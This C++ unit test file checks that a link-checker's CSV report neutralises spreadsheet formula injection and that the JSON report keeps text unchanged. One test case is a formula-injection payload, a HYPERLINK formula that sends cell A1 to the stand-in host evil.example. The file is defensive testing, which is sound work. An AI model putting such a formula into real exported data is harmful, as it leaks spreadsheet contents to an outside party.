// The CSV report opened in a spreadsheet: no cell is taken for a formula, whichever column it is
// in and whoever chose its text (page titles come from the server), and a CSV reader still reads
// back every cell as it was, save the apostrophe in front of a formula.

#include "LinkCheckReport.h"

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTimeZone>

using namespace pindlo;
using namespace Qt::StringLiterals;

namespace {

// Pairs a link's text with the cell expected in the CSV. The CSV test compares against `written`,
// the JSON test against `text`, because the apostrophe belongs to the CSV alone.
struct CellCase {
    QString text;
    QString written; // as a spreadsheet should read the cell
};

// The first six texts begin with =, +, -, @, a tab or a carriage return and gain an apostrophe.
// The last four must come back unchanged: an equals sign inside the text is harmless, a comma,
// quotes or a line break call for CSV quoting, and an empty cell stays empty.
const CellCase kCells[] = {
    {u"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s,
     u"'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s},
    {u"+1+2"_s, u"'+1+2"_s},
    {u"-2+3"_s, u"'-2+3"_s},
    {u"@SUM(A1)"_s, u"'@SUM(A1)"_s},
    {u"\t=1"_s, u"'\t=1"_s},
    {u"\r=1"_s, u"'\r=1"_s},
    {u"plain title"_s, u"plain title"_s},
    {u"a=b, \"quoted\""_s, u"a=b, \"quoted\""_s},
    {u"line\nbreak"_s, u"line\nbreak"_s},
    {u""_s, u""_s},
};

// A link whose every text column holds `text`.
CheckedLink LinkWithEveryColumn(const QString& text) {
    CheckedLink link;
    link.file.title = text;
    link.file.address = text;
    link.file.shownPath = text;
    // The path differs from `shownPath`, so the file column passes only if the report takes it
    // from `shownPath`.
    link.file.path = u"/tmp/x.url"_s;
    link.trace.address = text;
    // With one entry the chain starts and ends with the text, so the ends_at column has no other
    // value to show.
    link.trace.chain = {text};
    link.trace.title = text;
    link.trace.status = 200;
    link.judgement.reason = text;
    // An archive names the copy's address and, through it, the reason.
    link.archived = ArchivedCopy{ArchivedCopy::Outcome::Refused, {}, text, {}, text};
    return link;
}

// The report as Python's csv module reads it: one list of cells a row.
QJsonArray ReadByPython(const QByteArray& csv) {
    QProcess python;
    // Needs python3 on the PATH. The bytes are decoded as UTF-8 whatever the locale, and
    // newline='' leaves line ends untranslated, so a \r or \n inside a quoted cell survives the
    // reading.
    python.start(u"python3"_s,
                 {u"-c"_s, u"import csv, io, json, sys\n"
                           "text = sys.stdin.buffer.read().decode('utf-8')\n"
                           "print(json.dumps(list(csv.reader(io.StringIO(text, newline='')))))\n"_s});
    python.write(csv);
    // The script reads its input to the end before it prints, so without this it would wait until
    // the time-out.
    python.closeWriteChannel();
    // ASSERT macros cannot be used in a function that returns a value. After a failure here the
    // output parses to an empty array, and the callers' check of the row count ends the test.
    EXPECT_TRUE(python.waitForFinished(30000));
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(python.readAllStandardOutput()).array();
}

} // namespace

TEST(CheckReportTest, NoCellIsReadAsAFormulaInAnyColumn) {
    std::vector<CheckedLink> links;
    for (const CellCase& cell : kCells)
        links.push_back(LinkWithEveryColumn(cell.text));
    const QJsonArray rows = ReadByPython(LinkCheckReport::Csv(links));
    // Ten cases and the header make 11 rows. A line break left unquoted in a cell would add to
    // that count.
    ASSERT_EQ(rows.size(), qsizetype(std::size(kCells)) + 1);
    const QJsonArray header = rows.at(0).toArray();
    for (std::size_t i = 0; i < std::size(kCells); ++i) {
        const QJsonArray row = rows.at(qsizetype(i) + 1).toArray();
        ASSERT_EQ(row.size(), header.size());
        for (const char* column : {"reason", "title", "address", "ends_at", "page_title", "file",
                                   "archived_address", "archive_reason"}) {
            // Columns are found by name, so their order does not matter here. A missing one gives
            // -1, which must stop the test before it is used as an index.
            const qsizetype at = header.toVariantList().indexOf(QString::fromLatin1(column));
            ASSERT_GE(at, 0) << column;
            EXPECT_EQ(row.at(at).toString(), kCells[i].written) << column << " of case " << i;
        }
    }
}

TEST(CheckReportTest, TheJsonReportKeepsTheTextAsItIs) {
    for (const CellCase& cell : kCells) {
        const QJsonObject object =
            QJsonDocument::fromJson(LinkCheckReport::JsonLine(LinkWithEveryColumn(cell.text))).object();
        // A missing key reads as an empty string, which fails each case but the one with empty
        // text.
        for (const char* key : {"reason", "title", "address", "endsAt", "pageTitle", "file",
                                "archivedAddress", "archiveReason"})
            EXPECT_EQ(object.value(QLatin1StringView(key)).toString(), cell.text) << key;
    }
}

TEST(CheckReportTest, TheArchivedCopyIsReportedOnlyForLinksLookedUp) {
    CheckedLink found = LinkWithEveryColumn(u"http://dead.example/page"_s);
    found.archived = ArchivedCopy{ArchivedCopy::Outcome::Found,
                                  QDateTime(QDate(2018, 6, 1), QTime(12, 0, 5), QTimeZone::utc()),
                                  u"http://127.0.0.1:9/web/20180601120005/http://dead.example/page"_s,
                                  u"http://dead.example/page"_s,
                                  {}};
    CheckedLink never = LinkWithEveryColumn(u"http://dead.example/other"_s);
    never.archived = ArchivedCopy{ArchivedCopy::Outcome::NeverArchived, {}, {}, {}, u"never archived"_s};
    // The helper fills in an archived copy, so it has to be taken away to stand for a link that
    // was not looked up.
    CheckedLink notAsked = LinkWithEveryColumn(u"http://fine.example/"_s);
    notAsked.archived.reset();
    const struct {
        const char* what;
        const CheckedLink& link;
        QString at, address, reason;
    } rows[] = {
        {"a copy found", found, u"2018-06-01T12:00:05Z"_s, found.archived->address, u""_s},
        {"no copy", never, u""_s, u""_s, u"never archived"_s},
        {"not looked up", notAsked, u""_s, u""_s, u""_s},
    };
    // The links go in the same order as `rows`, because row i + 1 of the CSV is compared with
    // `rows[i]`.
    const QJsonArray csv = ReadByPython(LinkCheckReport::Csv({found, never, notAsked}));
    ASSERT_EQ(csv.size(), 4);
    const QVariantList header = csv.at(0).toArray().toVariantList();
    for (std::size_t i = 0; i < std::size(rows); ++i) {
        SCOPED_TRACE(rows[i].what);
        const QJsonArray cells = csv.at(qsizetype(i) + 1).toArray();
        EXPECT_EQ(cells.at(header.indexOf(u"archived_at"_s)).toString(), rows[i].at);
        EXPECT_EQ(cells.at(header.indexOf(u"archived_address"_s)).toString(), rows[i].address);
        EXPECT_EQ(cells.at(header.indexOf(u"archive_reason"_s)).toString(), rows[i].reason);
        const QJsonObject json = QJsonDocument::fromJson(LinkCheckReport::JsonLine(rows[i].link)).object();
        // The presence of the key separates a link looked up without success from one not looked
        // up: both read as an empty time, but the first has the key.
        EXPECT_EQ(json.contains(u"archivedAt"_s), rows[i].link.archived.has_value());
        EXPECT_EQ(json.value(u"archivedAt"_s).toString(), rows[i].at);
        EXPECT_EQ(json.value(u"archivedAddress"_s).toString(), rows[i].address);
        EXPECT_EQ(json.value(u"archiveReason"_s).toString(), rows[i].reason);
    }
    // If both columns were missing, this would compare -1 with 0 and still fail.
    EXPECT_EQ(header.indexOf(u"archived_at"_s), header.indexOf(u"checked_at"_s) + 1)
        << "new columns come last";
}
